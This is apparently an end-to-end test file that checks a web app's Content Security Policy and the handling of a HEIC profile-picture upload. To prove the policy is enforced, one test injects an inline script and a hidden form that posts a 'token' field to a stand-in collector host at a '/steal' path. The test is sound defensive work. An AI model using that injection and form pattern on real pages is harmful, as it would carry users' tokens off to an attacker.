import { readFileSync } from 'node:fs';
import { beforeEach, describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import { control, newPhone, route, sentTo, signIn, signInToTab } from './browser';

beforeEach(async () => {
  await control('reset');
});

const details = '[data-route="order-details"]:not(.ion-page-hidden)';

/** Every policy violation the page reports, in order. */
async function watchViolations(context: BrowserContext, page: Page): Promise<string[]> {
  // Returned early and filled later: the listener keeps pushing to this same array, so callers can
  // read it after any step.
  const violations: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
  });
  // Init scripts run in documents loaded after this call, so it has to come before signing in. The
  // logged text is worded to match the pattern above; for an inline script, blockedURI is the word
  // inline.
  await context.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      console.error(`Content Security Policy violation: ${e.violatedDirective} ${e.blockedURI}`);
    });
  });
  return violations;
}

// A real 64×48 HEIC picture (two colour halves); this Chromium cannot show HEIC itself.
const HEIC = { name: 'IMG_0001.heic', mimeType: 'image/heic', buffer: readFileSync('e2e/fixtures/card_64x48.heic') };

describe('content security policy', () => {
  it('the built page carries the policy, and sign-in, dashboard and order details run under it without a violation', async () => {
    const { context, page } = await newPhone();
    const violations = await watchViolations(context, page);

    await signIn(page);
    const policy = await page.getAttribute('meta[http-equiv="Content-Security-Policy"]', 'content');
    expect(policy).toContain("script-src 'self';");
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'none'");
    expect(policy).toContain("form-action 'none'");

    await page.waitForSelector('[data-testid="free-orders-grid"]');
    await page.locator('.free-order').first().locator('text=مشاهده جزئیات').click();
    await route(page, 'order-details');
    await page.waitForSelector(`${details} [data-testid="order-details-body"]`, { timeout: 10_000 });
    expect(violations).toEqual([]);

    // A script the page did not ship is refused: the policy is in force, not just present.
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.head.append(script);
    });
    await expect.poll(() => violations.some((v) => /violation: script-src\S* inline/.test(v))).toBe(true);
    expect(await page.evaluate(() => (window as { __injected?: boolean }).__injected)).toBeUndefined();
    // Reports arrive in order, and all are the injected script's: the journey before it ran clean.
    expect(violations.every((v) => /inline/.test(v) && /script-src/.test(v))).toBe(true);

    // A form that something slipped in cannot carry data off the page.
    const before = page.url();
    await page.evaluate(() => {
      const form = document.createElement('form');
      form.method = 'POST';
      form.action = 'https://collector.example/steal';
      const field = document.createElement('input');
      field.name = 'token';
      field.value = 'x';
      form.append(field);
      document.body.append(form);
      form.submit();
    });
    await expect.poll(() => violations.some((v) => /violation: form-action/.test(v))).toBe(true);
    expect(page.url()).toBe(before);
    await context.close();
  });

  it('a HEIC card picture is decoded in its worker under the policy, shown as a JPEG and sent as one', async () => {
    const { context, page } = await newPhone();
    const violations = await watchViolations(context, page);
    await signInToTab(page, 4, '[data-testid="profile-screen"]', '09120000004');
    await page.click('.profile-menu__row >> text=اطلاعات کاربری');
    await route(page, 'edit-profile');
    await page.click('[data-testid="national-front-choose"]');
    const chooser = page.waitForEvent('filechooser');
    await page.click('text=گالری');
    await (await chooser).setFiles(HEIC);
    const picked = page.locator('[data-testid="national-front-picked"]');
    await picked.waitFor({ timeout: 30_000 });
    // What the person sees: the picture drawn at its own size, its left half the first colour.
    await expect
      .poll(() => picked.evaluate((img: HTMLImageElement) => (img.complete ? [img.naturalWidth, img.naturalHeight] : null)))
      .toEqual([64, 48]);
    // Reads one pixel at x 8, y 24: well inside the left half, which ends at 32, and at mid
    // height. The fourth value, alpha, is ignored.
    const [r, g, b] = await picked.evaluate((img: HTMLImageElement) => {
      const canvas = document.createElement('canvas');
      canvas.width = 64;
      canvas.height = 48;
      const ctx = canvas.getContext('2d')!;
      ctx.drawImage(img, 0, 0);
      return [...ctx.getImageData(8, 24, 1, 1).data];
    });
    // Lossy encoding shifts colours a little, so the three differences are summed: 250, 6, 150
    // gives 5 + 6 + 8 = 19 and passes.
    expect(Math.abs(r - 255) + Math.abs(g - 0) + Math.abs(b - 158)).toBeLessThan(60);
    await page.click('[data-testid="save-button"]');
    await page.waitForSelector('text=تغییرات با موفقیت ثبت شد');
    const [saved] = await sentTo('/expert/profile/update');
    expect(saved.files?.national_front?.filename).toMatch(/^\/picked\/\d+\/\d+\.jpg$/);
    expect(violations).toEqual([]);
    await context.close();
  });
});
